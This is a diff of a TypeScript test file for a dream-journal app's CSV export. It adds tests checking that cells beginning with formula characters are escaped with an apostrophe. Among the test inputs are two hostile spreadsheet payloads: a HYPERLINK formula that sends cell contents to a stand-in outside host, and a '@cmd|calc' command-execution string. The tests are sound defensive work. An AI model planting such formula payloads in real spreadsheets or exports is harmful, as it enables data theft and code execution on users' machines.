@@ -22,7 +22,7 @@ const numberOrNull = (cell: string) => (cell === '' ? null : Number(cell));
 
 function parse(text: string): string[][] {
   expect(text.startsWith(BOM)).toBe(true);
-  const result = Papa.parse<string[]>(text.slice(1), { header: false, skipEmptyLines: false, newline: '\r\n' });
+  const result = Papa.parse<string[]>(text.slice(1), { header: false, skipEmptyLines: false, newline: '\r\n', delimiter: ',' });
   expect(result.errors).toEqual([]);
   // The file ends with CRLF, which leaves one empty record behind.
   expect(result.data.at(-1)).toEqual(['']);
@@ -118,6 +118,36 @@ describe('dreams spreadsheet', () => {
     const [, row] = parse(dreamsCsv([hostileJournal().dreams[2]].map((d) => ({ ...d, title })), 'en'));
     expect(row[2]).toBe(cell);
     expect(unquoteFormula(row[2])).toBe(title);
+  });
+
+  it('guards every cell that could run, the id from an imported file included', () => {
+    const payload = '=HYPERLINK("https://example.invalid/?"&A1,"Abrir")';
+    const starts = ['=1+1', '+1+1', '-1+1', '@SUM(A1)', '\t=1+1', '\r=1+1'];
+    const base = hostileJournal().dreams[2];
+    const dreams = starts.map((start, i) => ({
+      ...base,
+      id: i === 0 ? payload : `${start}-id`,
+      title: start,
+      text: `${start} text`,
+      tags: { ...base.tags, people: [start, 'Ana'] },
+    }));
+    const rows = parse(dreamsCsv(dreams, 'en')).slice(1);
+    rows.forEach((row, i) => {
+      const start = starts[i];
+      expect(row.at(-1)).toBe(i === 0 ? `'${payload}` : `'${start}-id`);
+      expect(row[2]).toBe(`'${start}`);
+      expect(row[3]).toBe(`'${start} text`);
+      expect(row[14]).toBe(`'${start}${TAG_JOIN}Ana`);
+    });
+    // Nothing else in a row starts like a formula: numbers, dates and choices are the app's own.
+    expect(rows.flat().filter((cell) => /^[=+\-@\t\r]/.test(cell))).toEqual([]);
+    const [, note] = parse(notesCsv([{ ...hostileJournal().notes[0], text: '@cmd|calc' }], 'en'));
+    expect(note[2]).toBe("'@cmd|calc");
+  });
+
+  it('keeps a plain number a number, even a negative one', () => {
+    const [, row] = parse(dreamsCsv([{ ...hostileJournal().dreams[2], id: '-42' }], 'en'));
+    expect(row.at(-1)).toBe('-42');
   });
 
   it('leaves tombstones out', () => {
